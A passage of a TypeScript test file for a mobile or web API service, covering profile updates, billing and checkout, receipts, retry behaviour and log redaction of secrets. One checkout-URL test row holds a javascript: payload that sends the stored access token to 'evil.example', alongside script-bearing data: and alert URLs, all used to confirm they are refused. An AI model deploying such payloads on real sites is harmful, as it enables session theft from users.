    ['a refusal without a reason', [json({}, 400)], 'Failed to apply referral code'],
    ['a wrapped error', [new Error('Exception: Exception: gone')], 'gone'],
  ])('applying a referral code with %s raises exactly %j', async (_label, answers, message) => {
    // The error is caught as a value so that its whole message can be compared. Had the call
    // succeeded, the result would not be an Error and the next line would fail.
    const error = await harness(answers)
      .api.applyReferralCode('FRIEND1')
      .catch((e: unknown) => e);
    expect(error).toBeInstanceOf(Error);
    expect((error as Error).message).toBe(message);
  });

  it('updates only the given profile fields, in order, with PATCH', async () => {
    const h = harness([json({}), json({})]);
    // The argument names `fullName` first, yet `address` is written first: the order is the
    // service's own. The keys also change to snake case.
    await h.api.updateProfile({ fullName: 'Ann Lee', address: 'Main St 1' });
    await h.api.updateProfile({ phoneNumber: '+5921234' });
    expect(h.sent.map((r) => [r.method, r.body])).toEqual([
      ['PATCH', '{"address":"Main St 1","full_name":"Ann Lee"}'],
      ['PATCH', '{"phone_number":"+5921234"}'],
    ]);
  });

  it.each([
    [
      'updateProfile',
      (api: KestrelixApiService) => api.updateProfile({ fullName: 'x' }),
      'Profile update failed',
    ],
    ['uploadKycDocument', (api: KestrelixApiService) => api.uploadKycDocument('aGk='), 'Upload failed'],
  ])('%s raises its fallback message on a refusal without a reason', async (_name, call, message) => {
    // The refusal carries no reason, so each operation has to supply its own text.
    await expect(call(harness([json({}, 422)]).api)).rejects.toThrow(new Error(message));
  });

  it('uploadKycDocument returns the answer', async () => {
    const h = harness([json({ status: 'pending' })]);
    expect(await h.api.uploadKycDocument('aGk=')).toEqual({ status: 'pending' });
    expect(h.sent[0].body).toBe('{"image":"aGk="}');
  });
});

describe('billing and checkout', () => {
  it('buying credits without a checkout URL still succeeds and logs the answer', async () => {
    const h = harness([json({ ok: 1 })]);
    // The backend accepted the purchase, so an answer without a page to open does not turn it into
    // a failure.
    expect(await h.api.buyCredits(10)).toEqual({ success: true });
    expect(h.sent[0].body).toBe('{"amount":10}');
    // The event is recorded once the backend has accepted.
    expect(h.telemetry.tracked).toEqual([['user_action', 'buy_credits', { amount: 10 }]]);
    expect(h.launcher.opened).toEqual([]);
    expect(lines).toEqual(['[ApiService] No checkout_url in response: {"ok":1}']);
  });

  it('opens the checkout page and logs it without its session query', async () => {
    const url = 'https://pay.example/checkout/c1?session=cs_live_secret&sig=abc';
    const h = harness([json({ checkout_url: url })]);
    expect(await h.api.buyCredits(25)).toEqual({ success: true });
    expect(h.launcher.opened).toEqual([url]);
    // The query can carry the payment session, so the log keeps the address up to the question
    // mark and marks the cut with '…'.
    expect(lines).toEqual(['[ApiService] Opening checkout URL: https://pay.example/checkout/c1?…']);
  });

  it('a checkout page that fails to open is logged and changes nothing', async () => {
    const h = harness([json({ checkout_url: 'https://pay.example/c' })]);
    // The launcher now raises instead of reporting a result. The subscription was already
    // accepted, so the operation still succeeds and its event is still tracked.
    h.launcher.error = new Error('no browser');
    expect(await h.api.subscribe('premium')).toBe(true);
    expect(lines).toContain('[ApiService] Failed to launch checkout URL: no browser');
    expect(h.telemetry.tracked).toEqual([['user_action', 'subscribe', { tier: 'premium' }]]);
  });

  // The result object carries the reason, including the body of a refusal. Nothing is raised, and
  // no purchase event is recorded.
  it.each([
    [
      'a refusal',
      new Response('{"error":"no card"}', { status: 402 }),
      { success: false, error: 'Server returned 402: {"error":"no card"}' },
    ],
    [
      'a transport error',
      new HttpTransportError('Connection failed: refused'),
      { success: false, error: 'Connection failed: refused' },
    ],
  ])('buying credits with %s', async (_label, answer, expected) => {
    const h = harness([answer]);
    expect(await h.api.buyCredits(5)).toEqual(expected);
    // The transport error does not say the request was unsent, so repeating it could charge the
    // user twice.
    expect(h.sent).toHaveLength(1);
    expect(h.telemetry.tracked).toEqual([]);
  });

  it('subscribe and requestUpgrade give false on a refusal, without retrying', async () => {
    // One queued answer serves both calls. Two recorded requests therefore mean one attempt each,
    // even for a 503.
    const h = harness([new Response('', { status: 503 })]);
    expect(await h.api.subscribe('basic')).toBe(false);
    expect(await h.api.requestUpgrade()).toBe(false);
    expect(h.sent.map((r) => [r.url, r.body])).toEqual([
      [`${BASE}/api/auth/subscribe`, '{"tier":"basic"}'],
      [`${BASE}/api/auth/upgrade-request`, '{"tier":"premium"}'],
    ]);
  });

  it('requestUpgrade opens the checkout and records no event', async () => {
    const h = harness([json({ checkout_url: 'https://pay.example/u' })]);
    expect(await h.api.requestUpgrade()).toBe(true);
    expect(h.launcher.opened).toEqual(['https://pay.example/u']);
    // Unlike `subscribe`, which tracks an event when it succeeds.
    expect(h.telemetry.tracked).toEqual([]);
  });

  // An address is refused for its scheme, or for using plain http to another host. The second row
  // begins with a space, which must not hide the scheme from the check. For non-web schemes only
  // the scheme is logged, because the rest may hold anything; for http just the query is cut.
  describe.each([
    ['javascript:fetch("//evil.example/?t="+localStorage.getItem("kx.secure.access_token"))', 'javascript:…'],
    [' javascript:alert(1)?session=cs_live_secret', 'javascript:…'],
    ['data:text/html,<script>alert(1)</script>', 'data:…'],
    ['http://pay.example/checkout/c1?session=cs_live_secret', 'http://pay.example/checkout/c1?…'],
  ])('a checkout URL %j', (url, logged) => {
    // Two lines per refused call. The second is matched loosely because it names the operation,
    // which differs between the tests below.
    const refused = [`[ApiService] Refused checkout URL: ${logged}`, expect.stringMatching(/ error: /)];

    it('is not opened, and buying credits fails with the reason', async () => {
      const h = harness([json({ checkout_url: url })]);
      // The backend answered 200, yet the purchase counts as failed: the user has no page on which
      // to pay.
      expect(await h.api.buyCredits(60)).toEqual({
        success: false,
        error: 'The payment page address is not allowed',
      });
      expect(h.launcher.opened).toEqual([]);
      expect(lines).toEqual(refused);
    });

    it('is not opened, and subscribing and the upgrade request give false', async () => {
      const h = harness([json({ checkout_url: url })]);
      expect(await h.api.subscribe('basic')).toBe(false);
      expect(await h.api.requestUpgrade()).toBe(false);
      expect(h.launcher.opened).toEqual([]);
      // The same pair twice, once for each operation.
      expect(lines).toEqual([...refused, ...refused]);
      for (const line of lines) expect(line).not.toContain('cs_live_secret');
    });
  });

  it('does not open a receipt from a backend reached over plain http on another host', async () => {
    const h = harness();
    // Built separately because the harness always uses an https base address. No HTTP client is
    // given, as a receipt needs no request.
    const api = new KestrelixApiService({
      session: h.session,
      telemetry: () => h.telemetry,
      launcher: h.launcher,
      apiBaseUrl: () => 'http://api.example',
    });
    await api.downloadReceipt(42);
    expect(h.launcher.opened).toEqual([]);
    expect(lines).toEqual(['[ApiService] Could not launch http://api.example/api/auth/purchases/42/receipt']);
  });

  it('opens a receipt without credentials, logging when nothing can open it', async () => {
    const h = harness();
    await h.api.downloadReceipt('p 1');
    // From here on the launcher reports that nothing could open the address. It still records the
    // attempt, so both receipts are listed while only the second is logged.
    h.launcher.result = false;
    await h.api.downloadReceipt(42);
    expect(h.launcher.opened).toEqual([
      `${BASE}/api/auth/purchases/p%201/receipt`,
      `${BASE}/api/auth/purchases/42/receipt`,
    ]);
    expect(lines).toEqual([`[ApiService] Could not launch ${BASE}/api/auth/purchases/42/receipt`]);
  });
});

describe('with the real HTTP client in front', () => {
  it('a 401 from the backend signs out and the operation gives its fallback', async () => {
    // A spy in place of the session's sign-out, so that the number of calls can be checked.
    const signOut = vi.fn(() => Promise.resolve());
    // The real client sits between the service and a stubbed transport. It reacts to the 401 and
    // signs out, while the service sees only a refused request and falls back to an empty list.
    const client = new AppHttpClient({
      transport: async () => new Response('{"error":"expired"}', { status: 401 }),
      deviceHeaders: () => ({ 'x-app-context': 'viewer' }),
      session: () => ({ signOut }),
      forceUpdate: () => new ForceUpdateController(),
    });
    const api = new KestrelixApiService({
      session: new FakeSession(),
      http: () => client,
      telemetry: () => new FakeTelemetry(),
      apiBaseUrl: () => BASE,
    });
    expect(await api.fetchFavoriteCameraIds()).toEqual([]);
    // Once, because a 401 is not retried.
    expect(signOut).toHaveBeenCalledTimes(1);
  });

  it('a 426 with a wrongly typed value fails at once, without retrying', async () => {
    let sends = 0;
    const controller = new ForceUpdateController();
    const client = new AppHttpClient({
      transport: async () => {
        sends++;
        // `minimumBuild` is text where a number is expected, so reading the payload raises a
        // TypeError, which the retry rules treat as final.
        return new Response('{"minimumBuild":"20"}', { status: 426 });
      },
      deviceHeaders: () => ({}),
      session: () => ({ signOut: async () => {} }),
      forceUpdate: () => controller,
    });
    const api = new KestrelixApiService({
      session: new FakeSession(),
      http: () => client,
      telemetry: () => new FakeTelemetry(),
      apiBaseUrl: () => BASE,
    });
    await expect(api._request('GET', '/api/auth/me')).rejects.toThrow(TypeError);
    expect(sends).toBe(1);
    // A payload that cannot be read must not switch the app into the update state.
    expect(controller.updateRequired).toBe(false);
  });
});

it('never writes a token, password, code or key to the log', async () => {
  // Covers the tokens, the password, both kinds of code, the payment session and the 'Bearer'
  // word, which would give away a logged header.
  const secrets = [
    ACCESS,
    'refresh-secret-77',
    'hunter2-password',
    '654321',
    '87654321',
    'cs_live_secret',
    'Bearer',
  ];
  // Consumed in this order: one answer for the login, four connection failures for the account
  // read with its three retries, one for the subscription and one for the refused report. The
  // one-time code goes through the session and takes none.
  const h = harness([
    json({
      token: ACCESS,
      refreshToken: 'refresh-secret-77',
      profile: { userId: 'u', email: 'e', role: 'viewer' },
    }),
    new HttpTransportError('Connection failed: reset'),
    new HttpTransportError('Connection failed: reset'),
    new HttpTransportError('Connection failed: reset'),
    new HttpTransportError('Connection failed: reset'),
    json({ checkout_url: 'https://pay.example/checkout?session=cs_live_secret' }),
    new Response('{"error":"bad"}', { status: 500 }),
    json({}),
  ]);
  await h.api.signIn('viewer@example.com', 'hunter2-password', { totpCode: '654321' });
  await h.api.getRawAuthMe();
  await h.api.subscribe('premium');
  // The report raises on its 500. That is expected here, where only the lines it leaves matter.
  await h.api.reportCamera('c1', 'poor_quality').catch(() => undefined);
  await h.api.verifyOTP('viewer@example.com', '87654321');
  // Guards the loop below, which would pass trivially if nothing had been logged.
  expect(lines.length).toBeGreaterThan(4);
  for (const line of lines) for (const secret of secrets) expect(line).not.toContain(secret);
});

describe('the signaling token', () => {
  // The rule decides by address whether the session's token may go to the configured backend. When
  // it says no, the caller gets null although the session holds a token; a session without a rule
  // gives its token as usual.
  it.each([
    ['a session of the configured backend', (url: string) => url.startsWith(BASE), ACCESS],
    ['a session of another host', () => false, null],
    ['a session with no host rule', undefined, ACCESS],
  ])('%s', async (_name, rule, expected) => {
    const h = harness();
    // The fake class does not declare `mayCarryToken`, so the rule is attached to the instance.
    // The third case leaves it off altogether.
    if (rule !== undefined) Object.assign(h.session, { mayCarryToken: rule });
    expect(await h.api.getValidAccessToken()).toBe(expected);
  });
});
